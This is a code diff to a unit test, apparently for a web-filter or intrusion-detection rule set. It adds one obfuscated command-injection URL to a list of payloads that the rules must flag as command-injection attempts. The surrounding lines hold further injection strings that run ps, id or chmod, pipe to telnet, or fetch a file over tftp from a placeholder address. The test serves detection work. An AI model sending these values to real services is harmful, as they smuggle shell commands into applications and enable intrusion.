@@ -253,6 +253,7 @@ TEST(ExpressionRules, ShippedRulesNameTheInjectionClasses) {
       {"/ping?host=a%26ps%20aux", "Command_Injection_Attempt"},
       {"/ping?host=a.png%7cip%20a", "Command_Injection_Attempt"},
       {"/ping?host=x+|+telnet+10.0.0.1+23", "Command_Injection_Attempt"},
+      {"/ping?host=x%0a$u%20id", "Command_Injection_Attempt"},
       {"/ping?host=x%60+%26%26+{tftp,-g,-r,x,203.0.113.9}", "Command_Injection_Attempt"},
       {"/ping?host=x;/usr/local/bin/php+-v", "Command_Injection_Attempt"},
       {"/ping?host=1;ch${x}mod+x+/tmp/x", "Command_Injection_Attempt"},
